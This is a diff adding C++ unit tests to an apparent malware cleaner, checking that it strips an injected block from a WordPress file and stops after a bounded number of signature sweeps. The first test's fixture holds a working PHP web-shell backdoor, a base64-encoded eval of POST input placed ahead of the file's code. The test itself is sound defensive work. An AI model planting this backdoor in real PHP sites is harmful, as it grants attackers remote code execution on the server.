@@ -1054,6 +1054,16 @@ TEST(CleanContentWithBuiltInSignatures, FoundFaultsOfBlockCleaning) {
          "echo $greeting;\n"},
         {"cron_with_eval.txt", &php_r, true, "0 3 * * * /usr/bin/backup.sh\n30 4 * * * /usr/bin/report.sh --mail admin\n"},
     };
+    // An eval block whose payload is a bare request backdoor, before a
+    // WordPress file: cut, never the whole file condemned through the
+    // sandbox's view of the input.
+    const std::string wp = "<?php\n/**\n * Front to the WordPress application.\n */\ndefine( 'WP_USE_THEMES', true );\n";
+    const std::string wp_infected = "<?php eval(base64_decode('" + b64("@eval($_POST['x']);") + "')); ?>\n" + wp;
+    for (bool deobfuscate : {false, true}) {
+        auto out = clean_content(wp_infected, "/s/index.php", set->signatures, deobfuscate, false);
+        EXPECT_EQ(out.content, wp) << deobfuscate;
+        EXPECT_EQ(out.matches, names({{"KST-BKD-1010-php.bkdr.request.block", false, 0}})) << deobfuscate;
+    }
     for (const auto& c : cases) {
         for (bool deobfuscate : {false, true}) {
             auto out = clean_content(fixture(c.file), c.crontab ? "/var/spool/cron/crontabs/u" : "/s/wp-config.php",
@@ -1114,6 +1124,21 @@ TEST(CleanContent, ACutThatBringsAnEarlierMatchToLightSweepsTheTableAgain) {
     auto out = run("<script src=\"x.js\"></script>\n<?php evil();\necho 1;\n", sigs);
     EXPECT_EQ(out.content, "<?php\necho 1;\n");
     EXPECT_EQ(out.matches, names({{"SCRIPT", false, 0}, {"HEAD", false, 0}}));
+
+    // Each sweep brings one more match to light: past the bound of sweeps
+    // the file is not counted as cleaned.
+    std::vector<CleanSignature> chain;
+    chain.push_back(sig("B", 0, R"(\Ab)"));
+    chain.push_back(sig("A", 0, R"(\Aa)"));
+    out = run("ab", chain);
+    EXPECT_FALSE(out.content);
+    EXPECT_TRUE(out.unremoved.empty());
+    std::string pairs;
+    for (uint32_t i = 0; i < MAX_TABLE_SWEEPS + 2; ++i) pairs += "ab";
+    out = run(pairs + "!", chain);
+    ASSERT_TRUE(out.content);
+    EXPECT_EQ(*out.content, pairs.substr(2 * MAX_TABLE_SWEEPS - 1) + "!");  // the first sweep cuts one "a"
+    EXPECT_EQ(out.unremoved, names({{"B", false, 0}, {"A", false, 0}}));
 
     // The same with the built-in table.
     auto set = remedor::signatures::load_signatures(std::string(MALVORN_BINARY_DIR) + "/felmark2.db", false);
